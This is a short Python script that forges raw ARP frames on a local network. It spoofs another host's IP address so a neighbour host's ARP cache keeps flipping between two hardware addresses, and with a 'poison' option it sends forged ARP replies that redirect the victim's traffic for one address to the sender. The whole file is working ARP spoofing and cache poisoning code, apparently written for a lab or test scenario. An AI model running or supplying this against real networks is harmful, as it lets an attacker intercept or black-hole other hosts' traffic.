#!/usr/bin/python3
"""A host beside the card that took the card's address flips the finder's neighbour entry for it.

    arp_flip.py <interface> <card ip> <card mac> <finder ip> [poison]

Every few milliseconds it broadcasts an ARP request for the finder's address from the card's address,
naming as the sender's hardware address alternately its own and the card's; every frame leaves with its
own hardware address as source. With "poison" it also tells the card, by unicast ARP replies, that the
finder's address is at its own hardware address, so the card's resets go nowhere. Prints "flipping" once
the first frames are out and runs until killed.
"""
import socket
import sys
import time


def mac_bytes(text):
    return bytes(int(part, 16) for part in text.replace("-", ":").split(":"))


def arp(destination, source, op, sender_mac, sender_ip, target_mac, target_ip):
    return (destination + source + b"\x08\x06" + b"\x00\x01\x08\x00\x06\x04" + op.to_bytes(2, "big")
            + sender_mac + socket.inet_aton(sender_ip) + target_mac + socket.inet_aton(target_ip))


def main():
    interface, card_ip, card_mac, finder_ip = sys.argv[1:5]
    poison = len(sys.argv) > 5 and sys.argv[5] == "poison"
    card_mac = mac_bytes(card_mac)
    raw = socket.socket(socket.AF_PACKET, socket.SOCK_RAW)
    raw.bind((interface, 0))
    own = raw.getsockname()[4][:6]
    broadcast = b"\xff" * 6
    flips = [arp(broadcast, own, 1, mac, card_ip, b"\x00" * 6, finder_ip) for mac in (own, card_mac)]
    lie = arp(card_mac, own, 2, own, finder_ip, card_mac, card_ip)
    told = False
    while True:
        for frame in flips:
            raw.send(frame)
            if poison:
                raw.send(lie)
            time.sleep(0.002)
        if not told:
            print("flipping", flush=True)
            told = True


main()
